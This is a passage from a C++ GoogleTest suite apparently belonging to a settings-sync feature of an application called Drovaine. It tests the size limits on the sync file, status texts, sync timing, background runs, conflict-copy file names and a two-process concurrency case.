    // Read back on the other computer alike.
    auto read = sync_now_at(b.state, b.settings, false, t0 + 4, between);
    ASSERT_TRUE(read) << read.error();
    EXPECT_EQ(names_of(b.settings), names_of(a.settings));
    EXPECT_EQ(read_sync(file).sessions.size(), 21u);
}

TEST(SyncFileText, PrettyWhenItFitsElseCompactElseNothing) {
    Settings settings;
    settings.sessions = {session_named("one", uid_of('a'), 5), session_named("two", uid_of('b'), 6)};
    const SyncSource source = sync_source_from_settings(settings);
    const SyncMerge merge = merge_sync_items(std::span<const SyncSource>(&source, 1), 10);
    const std::string pretty = sync_file_text(merge, 10);
    // The limit is inclusive: a text of exactly that length still fits, and with one byte less the
    // compact form is tried.
    EXPECT_EQ(sync_file_text_within(merge, 10, pretty.size()), pretty);
    auto compact = sync_file_text_within(merge, 10, pretty.size() - 1);
    ASSERT_TRUE(compact);
    EXPECT_EQ(compact->find('\n'), std::string::npos);
    EXPECT_EQ(parse_sync_file(*compact), parse_sync_file(pretty));
    // One byte below the compact length leaves nothing to fall back on, and the error names the
    // limit, not the length that was needed.
    EXPECT_EQ(sync_file_text_within(merge, 10, compact->size() - 1),
              std::unexpected("it would be larger than " + std::to_string(compact->size() - 1) + " bytes"));
    EXPECT_EQ(sync_file_text_within(SyncMerge{}, 10, kSyncFileLimit), sync_file_text(SyncMerge{}, 10));
}

TEST(SyncStatus, Texts) {
    SyncState s;
    EXPECT_EQ(sync_status_text(s), "Not synced yet.");
    s.last_error = "Choose a sync folder.";
    EXPECT_EQ(sync_status_text(s), "Problem: Choose a sync folder.");
    s.last_sync = std::chrono::system_clock::now();
    const std::string text = sync_status_text(s);
    // "Last sync: YYYY-MM-DD HH:MM:SS. Problem: ..."
    ASSERT_EQ(text.size(), std::string("Last sync: 2026-01-01 00:00:00. Problem: Choose a sync folder.").size());
    EXPECT_TRUE(text.starts_with("Last sync: "));
    EXPECT_EQ(text[15], '-');
    EXPECT_EQ(text.substr(30), ". Problem: Choose a sync folder.");
    s.last_error.reset();
    // Without a problem the text ends after the time, with no full stop.
    EXPECT_EQ(sync_status_text(s), text.substr(0, 30));
}

TEST(SyncTrigger, DueEveryThirtySecondsOrWhenTheFileChanges) {
    TempDir folder;
    Settings settings;
    settings.sync = SyncSettings{true, folder.path().string()};
    SyncState state;
    const auto t = std::chrono::steady_clock::now();
    // The state remembers when the file was last looked at and when a run was last due, so the
    // calls below build on one another and their order and times matter.
    EXPECT_TRUE(sync_file_changed(state, settings, t));        // never due before
    EXPECT_FALSE(sync_file_changed(state, settings, t + 1s));  // within 3 s of the last look
    EXPECT_TRUE(sync_file_changed(state, settings, t + 4s));   // file_seen is none
    Computer a(folder.path());
    ASSERT_TRUE(a.sync(now_millis()));
    // Stands in for a finished run of this state: the stamp now matches the file on disk.
    state.file_seen = a.state.file_seen;
    EXPECT_FALSE(sync_file_changed(state, settings, t + 8s));
    write_file(folder / kSyncFileName, "changed by another computer");
    // The file's size and time no longer match the stamp. The last look was 4 s ago, so it is
    // looked at again.
    EXPECT_TRUE(sync_file_changed(state, settings, t + 12s));
    state.file_seen = FileStamp{0, 0};
    EXPECT_TRUE(sync_file_changed(state, settings, t + 20s));  // differs from what was seen
    struct stat st {};
    ASSERT_EQ(::stat((folder / kSyncFileName).c_str(), &st), 0);
    // A stamp is the modification time in nanoseconds, so seconds times 1,000,000,000 plus the
    // rest, together with the size in bytes.
    state.file_seen =
        FileStamp{st.st_mtim.tv_sec * 1'000'000'000 + st.st_mtim.tv_nsec, static_cast<std::uint64_t>(st.st_size)};
    // The stamp matches, and only 10 s have passed since the run that was due at t + 20.
    EXPECT_FALSE(sync_file_changed(state, settings, t + 30s));
    EXPECT_TRUE(sync_file_changed(state, settings, t + 51s));  // 30 s since it was last due

    settings.sync.enabled = false;
    // The last due time is far more than 30 s back, so it is the switch, and below the blank
    // folder name, that holds the run off.
    EXPECT_FALSE(sync_file_changed(state, settings, t + 200s));
    settings.sync = SyncSettings{true, " "};
    EXPECT_FALSE(sync_file_changed(state, settings, t + 300s));
}

TEST(SyncBackground, RunsOnCopiesAndAppliesOnlyUnchangedSettings) {
    TempDir folder;
    Computer a(folder.path()), b(folder.path());
    a.edit(now_millis(), [](Settings& s) { s.sessions.push_back(session_named("from-a")); });
    ASSERT_TRUE(a.sync(now_millis()));

    // Off: the request is only cleared. Options open: left for later.
    b.settings.sync.enabled = false;
    b.requested = true;
    EXPECT_FALSE(take_background_sync(b.state, b.settings, b.requested, false));
    EXPECT_FALSE(b.requested);
    b.settings.sync.enabled = true;
    b.requested = true;
    EXPECT_FALSE(take_background_sync(b.state, b.settings, b.requested, true));
    EXPECT_TRUE(b.requested);

    // Settings edited while the run was going: nothing applied, the request raised again.
    auto job = take_background_sync(b.state, b.settings, b.requested, false);
    ASSERT_TRUE(job);
    EXPECT_FALSE(b.requested);
    BackgroundSyncResult result = run_background_sync(std::move(*job));
    ASSERT_TRUE(result.outcome);
    // An edit between run and apply. Applying the result now would overwrite it.
    b.settings.global_button_bar = "edited meanwhile";
    BackgroundSyncApplied applied = apply_background_sync(b.state, b.settings, b.requested, std::move(result));
    EXPECT_FALSE(applied.applied);
    EXPECT_TRUE(b.requested);
    EXPECT_EQ(find_session(b.settings, "from-a"), nullptr);

    // The next tick's run is applied, saved and announced.
    job = take_background_sync(b.state, b.settings, b.requested, false);
    ASSERT_TRUE(job);
    applied = apply_background_sync(b.state, b.settings, b.requested, run_background_sync(std::move(*job)));
    EXPECT_TRUE(applied.applied);
    EXPECT_TRUE(applied.save_settings);
    ASSERT_TRUE(applied.notice);
    EXPECT_EQ(applied.notice->text, "Sessions updated from the sync folder");
    EXPECT_NE(find_session(b.settings, "from-a"), nullptr);
    // The edit made during the first run has survived the merge.
    EXPECT_EQ(b.settings.global_button_bar, "edited meanwhile");
    EXPECT_TRUE(b.state.last_sync);

    // A failing run is reported once, for 20 s.
    write_file(folder / kSyncFileName, "garbage");
    b.requested = true;
    job = take_background_sync(b.state, b.settings, b.requested, false);
    ASSERT_TRUE(job);
    applied = apply_background_sync(b.state, b.settings, b.requested, run_background_sync(std::move(*job)));
    // A failed run is applied as well, since its error has to reach the live state to be shown.
    EXPECT_TRUE(applied.applied);
    ASSERT_TRUE(applied.notice);
    EXPECT_EQ(applied.notice->text, "Sync problem: see Options > Global Options");
    EXPECT_EQ(applied.notice->duration, 20s);
    b.requested = true;
    job = take_background_sync(b.state, b.settings, b.requested, false);
    ASSERT_TRUE(job);
    applied = apply_background_sync(b.state, b.settings, b.requested, run_background_sync(std::move(*job)));
    // The same problem as before, so it is not announced again.
    EXPECT_FALSE(applied.notice);
}

TEST(SyncSave, EditRaisesTheRequestAndTheSaveCallSyncs) {
    TempDir folder;
    Computer a(folder.path());
    a.settings.sessions.push_back(session_named("saved"));
    // Stamps the new session and, with sync switched on, raises the request for a run.
    stamp_after_edit(a.state, a.settings, a.requested);
    EXPECT_TRUE(a.requested);
    EXPECT_NE(a.settings.sessions[0].modified, 0u);
    // Runs the sync as part of saving and clears the request, so no background run follows for the
    // same edit.
    sync_on_save(a.state, a.settings, a.requested);
    EXPECT_FALSE(a.requested);
    EXPECT_EQ(read_sync(folder / kSyncFileName).sessions.size(), 1u);

    a.settings.sync.enabled = false;
    a.settings.sessions.push_back(session_named("not synced"));
    // With sync switched off the edit raises no request.
    stamp_after_edit(a.state, a.settings, a.requested);
    EXPECT_FALSE(a.requested);
}

TEST(SyncSignature, CoversSyncedPartsAndSyncSettings) {
    Settings s;
    const std::string sig = sync_settings_signature(s);
    // The signature is the text of the synced settings followed by the sync settings as JSON, so a
    // change in either part shows.
    EXPECT_TRUE(sig.starts_with(synced_settings_text(s)));
    EXPECT_TRUE(sig.ends_with(R"({"enabled":false,"folder":""})"));
    Settings other = s;
    other.show_toolbar = !other.show_toolbar;  // not synced
    EXPECT_EQ(sync_settings_signature(other), sig);
    other.sync.folder = "/x";
    EXPECT_NE(sync_settings_signature(other), sig);
    other = s;
    other.global_button_bar = "b";
    EXPECT_NE(synced_settings_text(other), synced_settings_text(s));

    Settings live, copy;
    live.next_id = 10;
    live.show_toolbar = false;
    copy.next_id = 5;
    copy.sessions.push_back(session_named("n"));
    copy.show_toolbar = true;
    // The synced parts, such as the sessions, come from the copy, while a local setting like the
    // toolbar stays. next_id is not lowered from 10 to 5, because ids already given out could then
    // be used again.
    apply_sync_result(live, std::move(copy));
    EXPECT_EQ(live.next_id, 10u);
    EXPECT_EQ(live.sessions.size(), 1u);
    EXPECT_FALSE(live.show_toolbar);
}

TEST(SyncFileNames, ConflictCopyNames) {
    struct Case {
        const char* name;
        bool copy;
    };
    // The proper name itself is not a copy. The beginning must match in case, while the ending may
    // be written in any case. The ".bad-" copies and temporary files must not match, or a run
    // would merge and remove them.
    const Case cases[] = {
        {"drovaine-sync.json", false},
        {"drovaine-sync (1).json", true},
        {"drovaine-sync.JSON", true},
        {"drovaine-sync-conflict-20260101.Json", true},
        {"Drovaine-sync (1).json", false},
        {"drovaine-sync.json.bad-20260101-101010", false},
        {".drovaine-sync.json.12.abcd1234.tmp", false},
        {"drovaine-sync", false},
    };
    for (const Case& c : cases) EXPECT_EQ(is_sync_file_name(c.name), c.copy) << c.name;
}

// Two processes sync into one folder at the same time, each adding a session
// every round; afterwards nothing is lost and no file is half-written.
TEST(SyncConcurrency, TwoProcessesNeverLoseItems) {
    TempDir folder;
    TempDir config_a, config_b;
    constexpr int kRounds = 12;
    // Runs in its own process and reports through its exit code: 2 for a failed sync, 3 for a
    // shared file that did not parse, 4 for settings that could not be saved.
    auto child = [&](const char* who, const fs::path& config) -> int {
        Computer c(folder.path());
        for (int i = 0; i < kRounds; ++i) {
            c.settings.sessions.push_back(session_named(std::string(who) + "-" + std::to_string(i)));
            if (!sync_now(c.state, c.settings, false)) return 2;
            // The other process may be replacing the file right now, so this read must find either
            // the old or the new text as a whole.
            auto bytes = read_file(folder / kSyncFileName);
            if (!parse_sync_file(bytes)) return 3;
        }
        return save_settings_in(config, c.settings) ? 0 : 4;
    };
    pid_t pids[2];
    const char* who[2] = {"a", "b"};
    const fs::path* configs[2] = {&config_a.path(), &config_b.path()};
    for (int k = 0; k < 2; ++k) {
        pids[k] = ::fork();
        ASSERT_GE(pids[k], 0);
        // _exit ends the child here, so it neither goes on with the rest of the test nor destroys
        // its copies of the temporary folder objects, which the parent still uses.
        if (pids[k] == 0) ::_exit(child(who[k], *configs[k]));
    }
    for (pid_t pid : pids) {
        int status = 0;
        ASSERT_EQ(::waitpid(pid, &status, 0), pid);
        // A child ended by a signal has no exit code to compare, so this comes first.
        ASSERT_TRUE(WIFEXITED(status));
        EXPECT_EQ(WEXITSTATUS(status), 0);
    }

    Settings a = read_settings_file(config_a.path()).settings;
    Settings b = read_settings_file(config_b.path()).settings;
    // The processes are gone; their saved settings serve as two computers that start again with
    // fresh states.
    SyncState sa = new_sync_state(a), sb = new_sync_state(b);
    ASSERT_TRUE(sync_now(sa, a, false));
    ASSERT_TRUE(sync_now(sb, b, false));
    // A's first run may miss what B's run adds, so A syncs once more.
    ASSERT_TRUE(sync_now(sa, a, false));
    std::set<std::string> expected;
    for (int i = 0; i < kRounds; ++i) {
        expected.insert("a-" + std::to_string(i));
        expected.insert("b-" + std::to_string(i));
    }
    EXPECT_EQ(names_of(a), expected);
    EXPECT_EQ(names_of(b), expected);
    // Two processes with 12 rounds each make 24 sessions.
    EXPECT_EQ(read_sync(folder / kSyncFileName).sessions.size(), expected.size());
    EXPECT_EQ(folder_entries(folder.path()), std::vector<std::string>{std::string(kSyncFileName)});
}

}  // namespace
}  // namespace kv
